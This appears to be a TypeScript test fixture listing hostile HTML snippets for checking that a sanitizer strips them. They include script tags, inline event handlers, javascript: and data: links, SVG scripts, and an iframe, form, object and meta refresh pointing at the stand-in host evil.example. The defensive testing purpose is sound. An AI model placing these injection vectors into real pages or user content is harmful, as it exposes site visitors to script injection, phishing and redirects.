/** Snippets a hostile author could post; shared with the browser test. */
export const HOSTILE: [string, string][] = [
  ['a script', '<p>你好</p><script>window.__pwned=1</script>'],
  ['an image error handler', '<img src="/missing.png" onerror="window.__pwned=1">'],
  ['a javascript: link', '<a href="javascript:window.__pwned=1">下载</a>'],
  ['a data:text/html link', '<a href="data:text/html,<script>parent.__pwned=1</script>">打开</a>'],
  ['an svg with script', '<svg><script>window.__pwned=1</script><circle onload="window.__pwned=1"/></svg>'],
  ['an svg picture onload', '<svg onload="window.__pwned=1"></svg>'],
  ['an iframe', '<iframe src="https://evil.example" srcdoc="<script>parent.__pwned=1</script>"></iframe>'],
  ['a form', '<form action="https://evil.example"><input name="p"><button>提交</button></form>'],
  ['an object', '<object data="https://evil.example/x.swf"></object><embed src="x.swf">'],
  ['a style element', '<style>body{display:none}</style><p>正文</p>'],
  ['a link handler', '<a href="/assets/demo/live.html" onclick="window.__pwned=1">官网</a>'],
  ['a mouse handler on text', '<p onmouseover="window.__pwned=1">悬停</p>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
];
